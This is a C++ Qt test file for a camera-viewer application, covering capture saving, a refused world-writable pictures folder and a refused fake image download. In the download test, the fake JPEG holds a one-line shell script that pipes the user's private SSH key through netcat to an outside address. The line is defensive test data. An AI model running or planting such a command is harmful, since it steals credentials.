#include "core/CMCommonDef.h"
#include "core/CMErrorInfo.h"
#include "core/CMEventLoopProbe.h"
#include "core/CMStatusKeyDef.h"
#include "core/CMStatusManager.h"
#include "core/CMWorkCounters.h"
#include "device/CMProtocolCodec.h"
#include "device/CMTcpConnectionApl.h"
#include "device/CMUdpReceiver.h"
#include "resources/KxResources.h"
#include "screens/browser/CMDownloadDialog.h"
#include "screens/browser/tests/BrowserTestSupport.h"
#include "screens/live/CMMainMenuWidget.h"
#include "screens/live/CMMainWidget.h"
#include "sim/CMSimUnit.h"
#include "testsupport/KxAwait.h"
#include "testsupport/KxTestMain.h"
#include "app/CMMainFormWidget.h"
#include "ui/CMPopupMessage.h"

#include "app/tests/MainWindowTestSupport.h"
#include "screens/live/tests/LiveTestSupport.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QLabel>
#include <QPushButton>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>

#include <memory>

#include <sys/stat.h>

// Saving what the unit sends, played from the other side: a capture at the
// largest size the link carries, a download whose bytes are a shell script,
// and a pictures folder that others can write. The window goes on while a
// file is written (the GUI thread writes none), and what is not saved says
// so. Units: 127.0.0.244 and 127.0.0.245.
class TestSavingFromUnit : public QObject
{
    Q_OBJECT

private:
    QTemporaryDir m_Dir;
    std::unique_ptr<CMMainFormWidget> m_Window;

    static CMStatusManager* Status() { return CMStatusManager::GetInstance(); }
    CMMainWidget* Screen() const { return m_Window->MainWidget(); }
    QString Pictures() const { return m_Dir.path() + QStringLiteral("/pictures"); }
    QString UnitFolder() const { return m_Dir.path() + QStringLiteral("/unit"); }

    QStringList Saved() const { return QDir(Pictures()).entryList(QDir::Files | QDir::Hidden, QDir::Name); }

    void MakeWindow(const QString& address, const QString& user, const QString& password)
    {
        KxSelectConnection(2, address, user, password);
        KxMakeMainWindow(m_Window, CMMainWidget::CAPTURE_TIMEOUT_MSEC, CMMainWidget::LOGIN_TIMEOUT_MSEC, 40, 30);
    }

    void Render(QWidget* widget, const QString& name)
    {
        QVERIFY(KxSavePicture(widget, QStringLiteral("attack-render"), name));
    }

private slots:
    void initTestCase()
    {
        KxInitResources();
        BrowserTest::LoadCodecs();
        QVERIFY(m_Dir.isValid());
        Status()->InitData();
    }

    void init()
    {
        QDir(Pictures()).removeRecursively();
        QVERIFY(QDir().mkpath(Pictures()));
        QCOMPARE(::chmod(QFile::encodeName(Pictures()).constData(), 0755), 0);
        Status()->SetValue(STATUS_APPLICATION_DATA_DIRECTORY, Pictures(), false);
    }

    void cleanup() { m_Window.reset(); }

    // A capture as large as the link carries is written while the window
    // answers: no file is written on the GUI thread, and it does not stall
    // for a second. The unit holds its own answer; the test hands the large
    // one in where the link's thread hands in a parsed answer (the link's
    // own cost at this size is the parser's test and the device benchmark).
    void captureAtTheBoundKeepsTheWindow()
    {
        auto unit = BrowserTest::StartUnit(QStringLiteral("127.0.0.244"), UnitFolder());
        QVERIFY(unit);
        MakeWindow(QStringLiteral("127.0.0.244"), QStringLiteral("viewer"), QStringLiteral("pw"));
        QTRY_COMPARE_WITH_TIMEOUT(Screen()->ConnectState(), int(CMMainWidget::CONNECT_STATUS_LIVE), KX_AWAIT_MSEC);
        unit->SetPaused(true);
        QByteArray capture = BrowserTest::Jpeg(BrowserTest::Picture(64, 48, Qt::red));
        const int size = CMProtocolCodec::MAX_BODY_SIZE - 1024 * 1024;
        capture.append(QByteArray(size - capture.size(), '\0'));

        const qint64 writesBefore = CMWorkCounters::Get(CMWorkCounters::NEW_FILES_ON_MAIN_THREAD);
        QSignalSpy saves(Screen(), &CMMainWidget::CaptureSavedEvent);
        CMEventLoopProbe probe;
        probe.Start();
        QMetaObject::invokeMethod(Screen(), "OnShooting");
        CMTcpConnectionApl* link = m_Window->GetTcpConnection();
        QMetaObject::invokeMethod(
            link, [link, capture]() { link->OnRecvCaptureRes(QStringLiteral("Jpeg"), capture); },
            Qt::QueuedConnection);
        capture.clear();
        QVERIFY(saves.wait(KX_AWAIT_MSEC));
        const qint64 stall = probe.LongestOwnStallMsec();
        probe.Stop();

        QCOMPARE(saves.first().at(0).toBool(), true);
        QCOMPARE(CMWorkCounters::Get(CMWorkCounters::NEW_FILES_ON_MAIN_THREAD), writesBefore);
        const QStringList saved = Saved();
        QCOMPARE(saved.size(), 1);
        QCOMPARE(QFileInfo(Pictures() + QLatin1Char('/') + saved.first()).size(), qint64(size));
        QVERIFY2(stall < 1000, qPrintable(QStringLiteral("window held %1 ms").arg(stall)));
    }

    // A pictures folder that others can write takes no capture, and the
    // live view says why.
    void captureIntoSharedFolderRefused()
    {
        auto unit = BrowserTest::StartUnit(QStringLiteral("127.0.0.245"), UnitFolder());
        QVERIFY(unit);
        QCOMPARE(::chmod(QFile::encodeName(Pictures()).constData(), 01777), 0);
        ErrorRecorder errors;
        MakeWindow(QStringLiteral("127.0.0.245"), QStringLiteral("viewer"), QStringLiteral("pw"));
        QTRY_COMPARE_WITH_TIMEOUT(Screen()->ConnectState(), int(CMMainWidget::CONNECT_STATUS_LIVE), KX_AWAIT_MSEC);
        // A live picture, so that the screen has nothing else to say.
        unit->Live().Start(QHostAddress(QHostAddress::LocalHost), Screen()->Session()->UdpReceiver()->BoundPort());
        unit->Live().SendFrame();
        QPushButton* shoot = Screen()->MainMenu()->Button(0);
        QTRY_VERIFY_WITH_TIMEOUT(shoot->isEnabled(), KX_AWAIT_MSEC);
        QSignalSpy saves(Screen(), &CMMainWidget::CaptureSavedEvent);
        QMetaObject::invokeMethod(Screen(), "OnShooting");
        QVERIFY(saves.wait(KX_AWAIT_MSEC));
        QCOMPARE(saves.first().at(0).toBool(), false);
        QCOMPARE(Saved(), QStringList());
        QVERIFY(errors.raised.contains(int(ERROR_INFO_DETAIL_FOLDER_REFUSED)));
        QCOMPARE(Screen()->PopupMessage()->text(), QString("Pictures folder not safe: image not saved"));
        m_Window->show();
        QVERIFY(QTest::qWaitForWindowExposed(m_Window.get()));
        Render(m_Window.get(), QStringLiteral("capture-folder-refused"));
    }

    // The unit's file holds 68 bytes of shell script under a JPEG name: the
    // download says so and nothing is saved. A real picture after it is
    // saved, and not on the GUI thread.
    void downloadOfScriptRefused()
    {
        QDir(UnitFolder()).removeRecursively();
        QVERIFY(QDir().mkpath(UnitFolder()));
        QFile script(UnitFolder() + QStringLiteral("/AA00000000.JPG"));
        QVERIFY(script.open(QIODevice::WriteOnly));
        script.write("#!/bin/sh\ncat ~/.ssh/id_ed25519 | nc 192.0.2.1 9 # 68 bytes here\n");
        script.close();
        QVERIFY(BrowserTest::WriteExifPicture(UnitFolder(), QStringLiteral("IMG_0001.jpg"), Qt::green));
        auto unit = BrowserTest::StartUnit(QStringLiteral("127.0.0.245"), UnitFolder());
        QVERIFY(unit);
        MakeWindow(QStringLiteral("127.0.0.246"), QStringLiteral("viewer"), QStringLiteral("pw"));
        QVERIFY(BrowserTest::LogIn(*m_Window->GetTcpConnection(), QStringLiteral("127.0.0.245")));

        QList<QSharedPointer<CMImageData>> list{BrowserTest::Record(QStringLiteral("AA00000000.JPG"))};
        const qint64 writesBefore = CMWorkCounters::Get(CMWorkCounters::NEW_FILES_ON_MAIN_THREAD);
        {
            CMDownloadDialog dialog(m_Window->GetTcpConnection(), &list, m_Window.get());
            dialog.resize(m_Window->size());
            QCOMPARE(dialog.ShowDialog(80), 0);
            QTRY_VERIFY_WITH_TIMEOUT(dialog.ResultCode() != CMDownloadDialog::RESULT_RUNNING, KX_AWAIT_MSEC);
            QCOMPARE(dialog.ResultCode(), int(CMDownloadDialog::RESULT_NOT_IMAGE));
            QCOMPARE(dialog.findChild<QLabel*>("m_lblMessage")->text(),
                     QString("Not an image.[AA00000000.JPG]"));
            QCOMPARE(Saved(), QStringList());
        }
        list = {BrowserTest::Record(QStringLiteral("IMG_0001.jpg"))};
        {
            CMDownloadDialog dialog(m_Window->GetTcpConnection(), &list, m_Window.get());
            QCOMPARE(dialog.ShowDialog(80), 0);
            QTRY_COMPARE_WITH_TIMEOUT(dialog.ResultCode(), int(CMDownloadDialog::RESULT_COMPLETED), KX_AWAIT_MSEC);
        }
        QCOMPARE(Saved().size(), 1);
        QCOMPARE(CMWorkCounters::Get(CMWorkCounters::NEW_FILES_ON_MAIN_THREAD), writesBefore);
    }
};

KX_TEST_MAIN(TestSavingFromUnit)
#include "tst_SavingFromUnit.moc"
